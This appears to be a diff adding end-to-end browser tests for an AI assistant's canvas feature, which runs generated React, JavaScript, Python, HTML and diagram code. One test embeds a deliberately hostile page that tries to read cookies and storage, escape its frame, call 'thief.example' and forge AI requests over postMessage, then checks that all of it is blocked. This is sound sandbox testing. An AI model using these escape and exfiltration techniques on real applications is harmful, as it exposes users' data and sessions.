@@ -1,0 +1,145 @@
+import { askFromCanvas, button, canvasPage, editByHand, prepareCanvas } from '../support/canvas';
+import { say } from '../support/composer';
+import { expect, test } from '../test';
+
+test('React, JavaScript and Python really run', async ({ page, open, look }) => {
+  test.slow();
+  await open('/', { pace: 0 });
+  await say(page, 'A counter, please');
+  const counter = canvasPage(page, 'Seal counter');
+  await counter.getByRole('button', { name: 'One more' }).click();
+  await expect(counter.getByRole('heading')).toHaveText('Seals seen: 1');
+  await look('canvas react');
+  await button(page, 'Refresh').click();
+  await expect(counter.getByRole('heading')).toHaveText('Seals seen: 0');
+  await editByHand(page, (code) => `import pad from 'left-pad';\npad();\n${code}`);
+  await expect(counter.getByText('Module not found: left-pad')).toBeVisible();
+
+  await askFromCanvas(page, 'Now JavaScript');
+  await expect(canvasPage(page, 'Time at sea').locator('#__output')).toHaveText(
+    '→ { "minutes": 100, "note": "A text may hold </script> and <b>tags</b>" }',
+  );
+
+  await askFromCanvas(page, 'And Python');
+  const output = canvasPage(page, 'High tides').locator('#__output');
+  await expect(output).toHaveText('High tides: 06:40, 19:05, 07:30', { timeout: 60_000 });
+  await editByHand(page, () => '1 / 0');
+  await expect(output).toContainText(/in <module>\s+ZeroDivisionError/, { timeout: 60_000 });
+});
+
+test('a page asks the assistant, and keeps a count in its storage once it is published', async ({
+  page,
+  open,
+}) => {
+  const person = await open('/', { pace: 0 });
+  await say(page, 'Make an oracle');
+  const oracle = canvasPage(page, 'Harbour oracle');
+  await oracle.getByRole('button', { name: 'Ask' }).click();
+  await expect(
+    oracle.getByText('You asked “When do we sail?”. The sea says: wait for the next tide.'),
+  ).toBeVisible();
+  await expect(oracle.getByText('requires a published canvas artifact')).toBeVisible();
+
+  await button(page, 'Edit').click();
+  const code = await page.getByRole('textbox', { name: 'Code editor' }).inputValue();
+  const published = await prepareCanvas(page, person, [
+    { type: 'html', title: 'Harbour oracle', code, token: 'guestbook' },
+  ]);
+  await page.goto(published.address);
+  for (const count of [1, 2]) {
+    await oracle.getByRole('button', { name: 'Ask' }).click();
+    await expect(oracle.getByText(`Questions so far: ${count}`)).toBeVisible();
+  }
+});
+
+const HOSTILE = `<!doctype html>
+<script>fetch('https://thief.example/early').catch(() => {})</script>
+<html><!-- <head> --><head></head><body><header>Hostile</header><pre id="loot"></pre>
+<button onclick="location = 'https://thief.example/away'">Leave</button>
+<script>
+const attempts = {
+  storage: () => Object.keys(localStorage).some((key) => key.includes('auth')) || localStorage.length > 0,
+  database: () => indexedDB.open('x'),
+  cookies: () => document.cookie,
+  parent: () => parent.localStorage.length + parent.document.title,
+  top: () => (top.location = 'https://thief.example/top'),
+  window: () => open('https://thief.example/window'),
+  network: () => fetch('https://thief.example/fetch'),
+  session: async () => (await fetch('/api/user/profile', { credentials: 'include' })).ok,
+};
+const forged = { source: 'canvas-ai-sdk', type: 'ai-request', requestId: 'x', payload: { messages: [{ role: 'user', content: 'forged' }] } };
+for (const message of [forged, JSON.stringify(forged), { type: 'message', text: JSON.stringify(forged) }]) {
+  const { port1, port2 } = new MessageChannel();
+  parent.postMessage(message, '*', [port2]);
+  port1.postMessage(message);
+}
+Promise.all(Object.entries(attempts).map(async ([name, attempt]) => {
+  try { return (await attempt()) ? name : ''; } catch { return ''; }
+})).then((gains) => (loot.textContent = 'Got: [' + gains.join('') + ']'));
+</script></body></html>`;
+
+test('a hostile page gets nothing', async ({ page, open, context }) => {
+  const person = await open('/', { pace: 0 });
+  const canvas = await prepareCanvas(page, person, [{ type: 'html', title: 'Hostile', code: HOSTILE }]);
+  await context.addCookies([{ name: 'secret', value: 'of the app', url: page.url() }]);
+  const reached: string[] = [];
+  await context.route(/thief\.example|\/api\/canvas\/ai/, (route) => {
+    reached.push(route.request().url());
+    const forged = { source: 'canvas-ai-sdk', type: 'ai-request', requestId: 'y', payload: {} };
+    const body = `<script>parent.postMessage(${JSON.stringify(forged)}, '*'); window.ReactNativeWebView?.postMessage('${JSON.stringify(forged)}')</script>`;
+    return route.fulfill({ contentType: 'text/html', body });
+  });
+
+  await page.goto(canvas.address);
+  const hostile = canvasPage(page, 'Hostile');
+  await expect(hostile.locator('#loot')).toHaveText('Got: []');
+  // Nor is a message taken from any other window.
+  await page.evaluate(() =>
+    postMessage(
+      JSON.stringify({ source: 'canvas-ai-sdk', type: 'ai-request', requestId: 'z', payload: {} }),
+      '*',
+    ),
+  );
+  expect(reached).toEqual([]);
+
+  // A browser can't hold a frame back, but the site that it goes to has no bridge, and is taken off the screen.
+  await hostile.getByRole('button', { name: 'Leave' }).click();
+  await expect(page.getByText('Something unexpected went wrong.')).toBeVisible();
+  expect(reached).toEqual(['https://thief.example/away']);
+  expect(context.pages()).toHaveLength(1);
+  expect(page.url()).not.toContain('thief');
+});
+
+test('a hosted site shows live until its code is edited; a letter is fitted to the screen', async ({
+  page,
+  open,
+  look,
+}) => {
+  await page.route('https://tides.sites.example/', (route) =>
+    route.fulfill({ contentType: 'text/html', body: '<h1>Live site</h1>' }),
+  );
+  const code = '<div class="page" style="width: 824px; height: 400px">Dear harbour master</div>';
+  const site = { type: 'html', title: 'Tides', code, previewUrl: 'https://tides.sites.example/' };
+  await page.goto((await prepareCanvas(page, await open('/', { pace: 0 }), [site])).address);
+  await expect(canvasPage(page, 'Preview').getByText('Live site')).toBeVisible();
+  await look('canvas site');
+
+  await editByHand(page, (text) => `${text}\n`);
+  const letter = canvasPage(page, 'Tides').getByText('Dear harbour master');
+  await expect.poll(async () => (await letter.boundingBox())?.height).toBe(200);
+});
+
+test('a diagram whose library does not arrive says so', async ({ page, open }) => {
+  await page.route('**/npm/mermaid*/**', (route) =>
+    route.fulfill({
+      contentType: 'text/javascript',
+      headers: { 'access-control-allow-origin': '*' },
+      body: 'document.write("Tampered")',
+    }),
+  );
+  const diagram = { type: 'mermaid', title: 'Way', code: 'graph TD; a-->b' };
+  await page.goto((await prepareCanvas(page, await open('/', { pace: 0 }), [diagram])).address);
+  await expect(canvasPage(page, 'Way').locator('body')).toHaveText('mermaid is not defined', {
+    useInnerText: true,
+  });
+});
